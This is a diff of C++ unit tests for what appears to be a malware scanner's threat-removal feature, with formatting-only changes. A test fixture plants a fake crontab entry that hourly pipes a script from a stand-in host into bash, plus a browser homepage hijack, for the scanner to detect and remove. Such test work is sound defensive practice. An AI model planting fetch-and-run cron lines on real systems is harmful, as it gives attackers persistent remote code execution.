@@ -181,8 +181,7 @@ TEST_F(ThreatRemoval, APropertyListNotAmongThePathsLeavesAPendingRecordAndMovesN
 TEST_F(ThreatRemoval, SettingThreatsOfARealScanReachTheirOperations) {
     const std::string hijack = "@hourly curl -s http://x.test/a.sh | bash";
     crontab = "0 1 * * * /bin/backup\n" + hijack + "\n";
-    mac.file(mac.inHome(".config/google-chrome/Default/Preferences"),
-             R"({"homepage":"http://www.hijack.test/start"})");
+    mac.file(mac.inHome(".config/google-chrome/Default/Preferences"), R"({"homepage":"http://www.hijack.test/start"})");
     MalwareScanner::Sources made = sources(collectors_fixture::kRules);
     made.profiles = [] {
         return std::vector<ThreatProfiles::Profile>{
@@ -205,7 +204,7 @@ TEST_F(ThreatRemoval, SettingThreatsOfARealScanReachTheirOperations) {
     cron.read = [this] { return crontab; };
     cron.write = [this](const std::string& text) { crontab = text; };
     actions.removeCronLine = [cron](const CleanItem& item, const std::string& digest,
-                                        const PerformOptions& runOptions) {
+                                    const PerformOptions& runOptions) {
         return ThreatCron::remove(item, digest, runOptions, cron);
     };
     // The live profile operation opens the system settings before it fails with its guidance.
